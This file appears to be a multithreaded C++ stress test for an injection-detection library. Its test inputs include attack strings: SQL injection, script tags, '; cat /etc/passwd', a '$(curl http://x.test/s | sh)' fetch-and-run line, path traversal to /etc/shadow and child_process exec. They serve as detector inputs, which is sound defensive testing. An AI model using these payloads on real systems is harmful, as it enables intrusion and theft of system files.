// Eight host threads calling every export at once, as a busy web application does: evaluations,
// both batch exports (each thread reusing its own builders), sink and semantic checks, the memory
// exports, failing calls with their last errors, and the start-up and log-settings exports
// switching the log file on, off and between levels while the others log into it. Every call is a
// fixed case; its outcome (status, records, answers, the message the thread was left with) is
// written down as text and compared with the outcome of the same case in a single-threaded run
// afterwards. The threads start together, each with init_with_options, so they also race for
// everything the library builds on first use. At the end every line of the log file must still be
// one whole record. Built with ThreadSanitizer (`make tsan-test`) this program is the data-race
// check; in the other builds it checks the results alone.
#include <unistd.h>
#include <atomic>
#include <cinttypes>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <initializer_list>
#include <latch>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include <flatbuffers/flatbuffers.h>

#include "batch_generated.h"
#include "support/last_error.hpp"
#include "tessaryn_c.h"

namespace {

constexpr int kThreads = 8;

std::string hex(const void* data, size_t size) {
    static const char digits[] = "0123456789abcdef";
    std::string out;
    const auto* bytes = static_cast<const unsigned char*>(data);
    for (size_t i = 0; i < size; ++i) {
        out += digits[bytes[i] >> 4];
        out += digits[bytes[i] & 15];
    }
    return out;
}

// The outcome of an evaluation export: status, every record field by field, the error left.
std::string eval_outcome(const std::function<int32_t(uint64_t*, CEvalResult**)>& call) {
    uint64_t count = 0;
    CEvalResult* results = nullptr;
    const int32_t status = call(&count, &results);
    std::string out = "status " + std::to_string(status);
    if (status == 0) {
        out += " count " + std::to_string(count);
        for (uint64_t i = 0; i < count; ++i) {
            const CEvalResult& r = results[i];
            char head[96];
            std::snprintf(head, sizeof head, " [%" PRId64 " %" PRIu64 " %a ", r.rule_type,
                          r.input_type, r.score);
            out += head + hex(r.matches, sizeof r.matches) + "]";
        }
        free_eval_result(results);
    }
    return out + " error " + take_error();
}

template <class Record>
std::string sink_outcome(const std::function<int32_t(Record**)>& call) {
    Record* record = nullptr;
    const int32_t status = call(&record);
    std::string out = "status " + std::to_string(status);
    if (status == 0 && record != nullptr) {
        out += " record " + std::to_string(record->start_index) + " " +
               std::to_string(record->end_index) + " " +
               std::to_string(record->boundary_overrun_index) + " " +
               std::to_string(record->input_boundary_index);
        free_check_query_sink_result(record);
    }
    return out + " error " + take_error();
}

namespace fbs = vorelin_flatbuffers_batch;
using Bytes = std::vector<uint8_t>;

// The outcome of a batch export. Responses are compared byte for byte, except that measured
// durations differ from call to call: with `timings`, the response is read and the durations
// are written down only as "not applicable" (-1) or "measured".
std::string batch_outcome(decltype(&evaluate_input_batch) fn, const Bytes& request,
                          bool timings = false) {
    int32_t size = 0;
    uint8_t* out = nullptr;
    const int32_t status = fn(request.data(), static_cast<uint32_t>(request.size()), &size, &out);
    std::string text = "status " + std::to_string(status);
    if (status == 0 && out != nullptr) {
        if (!timings) {
            text += " response " + hex(out, static_cast<size_t>(size));
        } else {
            const auto* result = flatbuffers::GetRoot<fbs::GroupedBatchResult>(out);
            if (result->findings() != nullptr) {
                for (const fbs::GroupedFinding* f : *result->findings()) {
                    text += " [" + std::to_string(f->group_index()) + " " +
                            std::to_string(f->input_index()) + " " +
                            std::to_string(f->rule_type()) + " " + std::to_string(f->score());
                    for (const flatbuffers::String* id : *f->matches()) text += " " + id->str();
                    text += "]";
                }
            }
            text += " timings";
            for (const fbs::RuleTiming* t : *result->timings()) {
                text += " " + std::to_string(t->rule_type()) +
                        (t->duration_ns() == -1  ? "-"
                         : t->duration_ns() >= 0 ? "+"
                                                 : "?");
            }
        }
    }
    free_batch_result(out);
    return text + " error " + take_error();
}

flatbuffers::Offset<flatbuffers::Vector<flatbuffers::Offset<flatbuffers::String>>> texts(
    flatbuffers::FlatBufferBuilder& b, const std::vector<std::string>& list) {
    std::vector<flatbuffers::Offset<flatbuffers::String>> offsets;
    for (const std::string& t : list) offsets.push_back(b.CreateString(t.data(), t.size()));
    return b.CreateVector(offsets);
}

Bytes flat_request(const std::vector<std::string>& values, const std::vector<std::string>& keys,
                   uint64_t type, uint64_t options) {
    flatbuffers::FlatBufferBuilder b;
    const auto v = texts(b, values);
    const auto k = texts(b, keys);
    const auto t = b.CreateVector(std::vector<uint64_t>(values.size(), type));
    b.Finish(fbs::CreateInputBatch(b, v, k, t, TESSARYN_ALL_RULES, options));
    return Bytes(b.GetBufferPointer(), b.GetBufferPointer() + b.GetSize());
}

Bytes grouped_request(const std::vector<std::pair<uint64_t, std::vector<std::string>>>& groups,
                      uint64_t options, bool timing) {
    flatbuffers::FlatBufferBuilder b;
    std::vector<flatbuffers::Offset<fbs::InputGroup>> offsets;
    for (const auto& [type, inputs] : groups) {
        offsets.push_back(fbs::CreateInputGroup(b, type, texts(b, inputs)));
    }
    b.Finish(fbs::CreateGroupedInputBatch(b, TESSARYN_ALL_RULES, options, b.CreateVector(offsets),
                                          timing));
    return Bytes(b.GetBufferPointer(), b.GetBufferPointer() + b.GetSize());
}

template <class T>
std::string answer_outcome(T answer) {
    return "answer " + std::to_string(answer) + " error " + take_error();
}

// One fixed call and the text of its outcome.
struct Case {
    std::string name;
    std::function<std::string()> run;
};

// Values that reach every rule: attacks of each kind, benign text, text at the edges of the
// character classes, and broken UTF-8 (which must fail with a message on the calling thread).
const std::vector<std::string>& values() {
    static const std::vector<std::string> list = {
        "1' OR '1'='1' --",
        "admin'/**/UNION/**/SELECT password FROM users#",
        "<script>alert(document.cookie)</script>",
        "<img src=x onerror=prompt(1)>",
        "javascript:alert(1)",
        "; cat /etc/passwd",
        "$(curl http://x.test/s | sh)",
        "| dir c:\\ & type win.ini",
        "../../../../etc/shadow",
        "..%2f..%2fboot.ini",
        "{\"$where\": \"sleep(1000)\"}",
        "require('child_process').exec('id')",
        "shell.php.jpg",
        "__proto__[isAdmin]=true",
        "sqlmap/1.4.7#stable (http://sqlmap.org)",
        "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko)",
        "john.doe@example.com",
        "calle mayor 12, 3\xC2\xBA izquierda",
        "PROPFIND",
        "",
        "\xE2\x80\x8B\xE3\x80\x80\xC2\xA0 '\" <> ;|&`$()",
        "broken \xC3( utf-8",
    };
    return list;
}

// One request holding every value as a query parameter, evaluated before the threads start and
// never released (the process ends with it).
const TessarynRequest* shared_request() {
    static const TessarynRequest* request = [] {
        std::string target = "/p?";
        for (size_t v = 0; v < values().size(); ++v) {
            target += "v" + std::to_string(v) + "=" + values()[v] + "&";
        }
        const TessarynRequestParts parts{
            "GET", 3, target.data(), target.size(), nullptr, 0, nullptr, 0, -1};
        TessarynRequest* handle = nullptr;
        const TessarynRequestResult* result = nullptr;
        if (evaluate_request(&parts, nullptr, &handle, &result) != 0) std::abort();
        return handle;
    }();
    return request;
}

std::vector<Case> cases(const std::string& log_dir) {
    shared_request();
    std::vector<Case> list;
    auto add = [&](std::string name, std::function<std::string()> run) {
        list.push_back({std::move(name), std::move(run)});
    };
    const uint64_t types[] = {TESSARYN_INPUT_PARAMETER_VALUE, TESSARYN_INPUT_HEADER_VALUE,
                              TESSARYN_INPUT_JSON_KEY,        TESSARYN_INPUT_URI_PATH,
                              TESSARYN_INPUT_MULTIPART_NAME,  TESSARYN_INPUT_COOKIE_VALUE};
    for (size_t v = 0; v < values().size(); ++v) {
        const std::string value = values()[v];
        for (const uint64_t type : types) {
            for (const bool prefer : {false, true}) {
                add("evaluate_input " + std::to_string(v) + " " + std::to_string(type) +
                        (prefer ? " prefer" : ""),
                    [=] {
                        return eval_outcome([&](uint64_t* n, CEvalResult** r) {
                            return evaluate_input(value.c_str(), type, TESSARYN_ALL_RULES, prefer,
                                                  n, r);
                        });
                    });
            }
        }
        for (const char* header : {"User-Agent", "Referer", "Accept"}) {
            add(std::string("evaluate_header_input ") + header + " " + std::to_string(v), [=] {
                return eval_outcome([&](uint64_t* n, CEvalResult** r) {
                    return evaluate_header_input(header, value.c_str(), TESSARYN_ALL_RULES, false,
                                                 n, r);
                });
            });
        }
        for (uint32_t db = 1; db <= 7; db += 3) {
            const std::string query = "SELECT * FROM t WHERE a = '" + value + "' AND b = 1";
            const auto len = static_cast<uint32_t>(value.size());
            add("check_sql_injection_query " + std::to_string(v) + " " + std::to_string(db), [=] {
                return sink_outcome<SqliSinkResult>([&](SqliSinkResult** out) {
                    return check_sql_injection_query(27, len, db, query.c_str(), out);
                });
            });
        }
        // The whole request carrying the value in its query and a JSON body, and the sink checks
        // of one request every thread asks at once (its value index is built by whichever asks
        // first).
        add("evaluate_request " + std::to_string(v), [=] {
            const std::string target = "/p?q=" + value;
            const std::string body = "{\"v\": \"" + value + "\"}";
            const TessarynHeader headers[] = {{"Content-Type", 12, "application/json", 16},
                                              {"User-Agent", 10, value.data(), value.size()}};
            const TessarynRequestParts parts{
                "POST", 4, target.data(), target.size(), headers, 2, body.data(), body.size(), -1};
            TessarynRequest* request = nullptr;
            const TessarynRequestResult* result = nullptr;
            const int32_t status = evaluate_request(&parts, nullptr, &request, &result);
            std::string out = "status " + std::to_string(status);
            if (status == 0) {
                out += " flags " + std::to_string(result->flags) + " values " +
                       std::to_string(result->value_count);
                for (uint64_t i = 0; i < result->finding_count; ++i) {
                    const auto& f = result->findings[i];
                    out += std::string(" [") + f.label + " " + std::to_string(f.verdict.rule_type) +
                           " " + hex(f.verdict.matches, sizeof f.verdict.matches) + "]";
                }
            }
            free_request(request);
            return out + " error " + take_error();
        });
        add("check_request_sql_query " + std::to_string(v), [=] {
            const std::string query = "SELECT * FROM t WHERE a = '" + value + "' AND b = 1";
            TessarynRequestSinkResult* hit = nullptr;
            const int32_t status =
                check_request_sql_query(shared_request(), 0, query.c_str(), &hit);
            std::string out = "status " + std::to_string(status);
            if (hit != nullptr) {
                out += " hit " + std::to_string(hit->start_index) + " " +
                       std::to_string(hit->boundary_overrun_index) + " " + hit->label;
            }
            free_check_query_sink_result(hit);
            return out + " error " + take_error();
        });
        // The same value reflected into a page, alone and through the shared request (whose
        // index of markup values is also built by whichever thread asks first).
        const std::string page = "<p title=\"" + value + "\">" + value + "</p>";
        add("check_html_injection_query " + std::to_string(v), [=] {
            return sink_outcome<HtmlSinkResult>([&](HtmlSinkResult** out) {
                return check_html_injection_query(10, static_cast<uint32_t>(value.size()),
                                                  page.c_str(), out);
            });
        });
        add("check_request_html_query " + std::to_string(v), [=] {
            TessarynRequestSinkResult* hit = nullptr;
            const int32_t status = check_request_html_query(shared_request(), page.c_str(), &hit);
            std::string out = "status " + std::to_string(status);
            if (hit != nullptr) {
                out += " hit " + std::to_string(hit->start_index) + " " +
                       std::to_string(hit->boundary_overrun_index) + " " + hit->label;
            }
            free_check_query_sink_result(hit);
            return out + " error " + take_error();
        });
        const std::string command = "echo " + value + " > /tmp/out";
        add("check_cmd_injection_query " + std::to_string(v), [=] {
            return sink_outcome<CmdiSinkResult>([&](CmdiSinkResult** out) {
                return check_cmd_injection_query(5, static_cast<uint32_t>(value.size()),
                                                 command.c_str(), out);
            });
        });
        add("semantic checks " + std::to_string(v), [=] {
            std::string out = answer_outcome(get_index_of_chained_command(value.c_str()));
            out += " | " + answer_outcome(does_command_contain_dangerous_path(value.c_str()));
            out += " | " + answer_outcome(does_file_path_bypass_security(value.c_str(), false));
            out += " | " + answer_outcome(does_file_path_bypass_security(value.c_str(), true));
            return out + " | " + answer_outcome(is_method_tampering(value.c_str()));
        });
    }

    const char* bodies[] = {
        R"({"user":"1' or '1'='1' --","tags":["<script>x</script>",{"__proto__":{"a":1}}]})",
        R"([{"path":"../../etc/passwd"},{"cmd":"; id"},null,1.5e3,true])",
        R"({"a":)",  // fails: the message must reach this thread, and only this one
        R"({"name":"ann","city":"sevilla"})",
    };
    for (size_t b = 0; b < std::size(bodies); ++b) {
        const std::string body = bodies[b];
        for (const bool prefer : {false, true}) {
            add("evaluate_json " + std::to_string(b) + (prefer ? " prefer" : ""), [=] {
                return eval_outcome([&](uint64_t* n, CEvalResult** r) {
                    return evaluate_json(body.c_str(), TESSARYN_ALL_RULES, prefer, n, r);
                });
            });
        }
    }
    const char* forms[] = {
        "q=1%27+or+%271%27%3D%271&next=..%2F..%2Fetc%2Fpasswd",
        "cmd=%3B+cat+%2Fetc%2Fpasswd&x=%3Cscript%3Ealert(1)%3C%2Fscript%3E",
        "name=ann&city=s%E3o+paulo&=&&flag",
    };
    for (size_t f = 0; f < std::size(forms); ++f) {
        const std::string form = forms[f];
        add("evaluate_urlencoded " + std::to_string(f), [=] {
            return eval_outcome([&](uint64_t* n, CEvalResult** r) {
                return evaluate_urlencoded(form.c_str(), TESSARYN_ALL_RULES, false, n, r);
            });
        });
    }

    // Both batch exports: every value in one flat batch (as parameters, and as headers under
    // three names), and a request's worth of groups, with and without worth-watching and timings.
    std::vector<std::string> valid;
    for (const std::string& v : values()) {
        if (v.find("broken") == std::string::npos) valid.push_back(v);
    }
    const std::vector<std::string> names = {"User-Agent", "Referer", "Accept"};
    std::vector<std::string> keys, pairs;
    for (size_t i = 0; i < valid.size(); ++i) {
        keys.push_back(names[i % names.size()]);
        pairs.push_back(names[i % names.size()]);
        pairs.push_back(valid[i]);
    }
    const std::vector<std::pair<uint64_t, std::vector<std::string>>> groups = {
        {TESSARYN_INPUT_PARAMETER_VALUE, valid},
        {TESSARYN_INPUT_HEADER_VALUE, pairs},
        {TESSARYN_INPUT_COOKIE_VALUE, {valid[0], valid[5], valid[13]}},
        {TESSARYN_INPUT_URI_PATH, {valid[8]}},
    };
    for (const uint64_t options : {0, 1}) {
        const std::string tag = options ? " prefer" : "";
        const Bytes params = flat_request(valid, {}, TESSARYN_INPUT_PARAMETER_VALUE, options);
        const Bytes headers = flat_request(valid, keys, TESSARYN_INPUT_HEADER_VALUE, options);
        const Bytes grouped = grouped_request(groups, options, false);
        const Bytes timed = grouped_request(groups, options, true);
        add("evaluate_input_batch parameters" + tag,
            [=] { return batch_outcome(evaluate_input_batch, params); });
        add("evaluate_input_batch headers" + tag,
            [=] { return batch_outcome(evaluate_input_batch, headers); });
        add("evaluate_grouped_batch" + tag,
            [=] { return batch_outcome(evaluate_grouped_batch, grouped); });
        add("evaluate_grouped_batch timing" + tag,
            [=] { return batch_outcome(evaluate_grouped_batch, timed, true); });
    }
    const Bytes broken = flat_request({"ok", values().back()}, {}, 9, 0);
    add("evaluate_input_batch not utf-8",
        [=] { return batch_outcome(evaluate_input_batch, broken); });
    const Bytes garbage = {0x10, 0, 0, 0, 0xFF, 0xFF, 0, 0, 1, 2, 3};
    add("evaluate_grouped_batch garbage",
        [=] { return batch_outcome(evaluate_grouped_batch, garbage); });

    // Failures with their messages, on whichever thread runs them.
    add("evaluate_input null", [] {
        return eval_outcome(
            [](uint64_t* n, CEvalResult** r) { return evaluate_input(nullptr, 9, 1023, 0, n, r); });
    });
    add("evaluate_input bad type", [] {
        return eval_outcome(
            [](uint64_t* n, CEvalResult** r) { return evaluate_input("x", 15, 1023, 0, n, r); });
    });
    add("evaluate_json bad mask", [] {
        return eval_outcome(
            [](uint64_t* n, CEvalResult** r) { return evaluate_json("{}", 32, 0, n, r); });
    });
    add("check_sql_injection_query not utf-8", [] {
        return sink_outcome<SqliSinkResult>([](SqliSinkResult** out) {
            return check_sql_injection_query(0, 1, 2, "SELECT \xFF", out);
        });
    });
    add("is_method_tampering null", [] { return answer_outcome(is_method_tampering(nullptr)); });

    // Start-up again (a no-op once decided) and the log settings, which every thread flips while
    // the others write records.
    add("init", [] { return answer_outcome(init()); });
    add("init_with_options again",
        [log_dir] { return answer_outcome(init_with_options(true, log_dir.c_str(), "trace")); });
    add("init_with_options null dir",
        [] { return answer_outcome(init_with_options(true, nullptr, "trace")); });
    for (const char* level : std::initializer_list<const char*>{"trace", "debug", "INFO", "warn",
                                                                "error", "verbose", nullptr}) {
        for (const bool enable : {true, false}) {
            add(std::string("change_log_settings ") + (level ? level : "null") +
                    (enable ? " on" : " off"),
                [=] { return answer_outcome(change_log_settings(enable, level)); });
        }
    }

    // The memory exports.
    add("memory", [] {
        auto* block = static_cast<unsigned char*>(_allocate(64));
        std::memset(block, 0x5A, 64);
        const bool intact = block[0] == 0x5A && block[63] == 0x5A;
        _deallocate(block, 64);
        return "size " + std::to_string(get_cevalresult_size()) + " intact " +
               std::to_string(intact) + " free " + std::to_string(free_eval_result(nullptr)) +
               std::to_string(free_batch_result(nullptr)) +
               std::to_string(free_check_query_sink_result(nullptr));
    });
    return list;
}

}  // namespace

// Every line of the log files in `dir` is one record: "date time.mmm LEVEL [file:line] message".
size_t check_log_lines(const std::filesystem::path& dir, size_t& lines) {
    size_t broken = 0;
    for (const auto& entry : std::filesystem::directory_iterator(dir)) {
        std::ifstream in(entry.path());
        std::string line;
        while (std::getline(in, line)) {
            ++lines;
            const bool stamp = line.size() > 25 && line[4] == '-' && line[7] == '-' &&
                               line[10] == ' ' && line[13] == ':' && line[16] == ':' &&
                               line[19] == '.' && line[23] == ' ';
            const size_t open = line.find(" [", 23);
            const size_t close = line.find("] ", open == std::string::npos ? 0 : open);
            const std::string level = open == std::string::npos ? "" : line.substr(24, open - 24);
            const bool known = level == "ERROR" || level == "WARN" || level == "INFO" ||
                               level == "DEBUG" || level == "TRACE";
            if (!stamp || !known || close == std::string::npos) {
                if (++broken <= 5) std::fprintf(stderr, "broken log line: %s\n", line.c_str());
            }
        }
    }
    return broken;
}

// Arguments: the number of rounds (default 8) and "--print" to list the expected outcomes.
int main(int argc, char** argv) {
    const int rounds = argc > 1 ? std::atoi(argv[1]) : 8;
    const std::filesystem::path log_dir =
        std::filesystem::temp_directory_path() /
        ("tessaryn-stress-" + std::to_string(static_cast<long>(::getpid())));
    std::filesystem::create_directories(log_dir);
    const std::vector<Case> all = cases(log_dir.string());
    const size_t n = all.size();
    std::atomic<int> failed_inits{0};

    // The threads first, all released at once, each going through every case in its own order.
    std::vector<std::vector<std::string>> seen(kThreads);
    std::latch start(kThreads);
    std::vector<std::thread> threads;
    for (int t = 0; t < kThreads; ++t) {
        threads.emplace_back([&, t] {
            std::vector<std::string>& mine = seen[static_cast<size_t>(t)];
            mine.assign(n * static_cast<size_t>(rounds), "");
            start.arrive_and_wait();
            // All threads start the library at once, half of them with an evaluation (which
            // builds the configuration on demand); one of them decides the log set-up (a file
            // logger that writes nothing until a thread switches it on).
            if (t % 2 == 1) all[static_cast<size_t>(t)].run();
            if (init_with_options(false, log_dir.c_str(), "warn") != 0) ++failed_inits;
            for (int round = 0; round < rounds; ++round) {
                for (size_t k = 0; k < n; ++k) {
                    // Rotated per thread and reversed on every other one, so that each case
                    // meets different neighbours on different threads.
                    const size_t step = (t % 2 == 0) ? k : n - 1 - k;
                    const size_t i = (step + static_cast<size_t>(t) * n / kThreads) % n;
                    mine[static_cast<size_t>(round) * n + i] = all[i].run();
                }
            }
        });
    }
    for (std::thread& thread : threads) thread.join();

    // Then the same cases once more on this thread alone: the outcomes to compare with.
    std::vector<std::string> expected(n);
    for (size_t i = 0; i < n; ++i) expected[i] = all[i].run();
    if (argc > 2 && std::string(argv[2]) == "--print") {
        for (size_t i = 0; i < n; ++i)
            std::printf("%s: %s\n", all[i].name.c_str(), expected[i].c_str());
    }

    size_t mismatches = 0;
    for (int t = 0; t < kThreads; ++t) {
        for (int round = 0; round < rounds; ++round) {
            for (size_t i = 0; i < n; ++i) {
                const std::string& got =
                    seen[static_cast<size_t>(t)][static_cast<size_t>(round) * n + i];
                if (got == expected[i]) continue;
                if (++mismatches <= 10) {
                    std::fprintf(stderr,
                                 "thread %d, round %d, case '%s':\n  got      %s\n  expected %s\n",
                                 t, round, all[i].name.c_str(), got.c_str(), expected[i].c_str());
                }
            }
        }
    }
    change_log_settings(false, nullptr);
    size_t lines = 0;
    const size_t broken = check_log_lines(log_dir, lines);
    std::filesystem::remove_all(log_dir);

    const size_t calls = static_cast<size_t>(kThreads) * static_cast<size_t>(rounds) * n;
    if (failed_inits != 0 || broken != 0) {
        std::fprintf(stderr, "stress: %d failed init_with_options, %zu of %zu log lines broken\n",
                     failed_inits.load(), broken, lines);
        return 1;
    }
    if (mismatches != 0) {
        std::fprintf(stderr,
                     "stress: %zu of %zu concurrent calls differ from the single-threaded run\n",
                     mismatches, calls);
        return 1;
    }
    std::printf(
        "stress: %d threads, %zu cases, %zu concurrent calls, all equal to the single-threaded "
        "run; %zu log lines, all whole\n",
        kThreads, n, calls, lines);
    return 0;
}
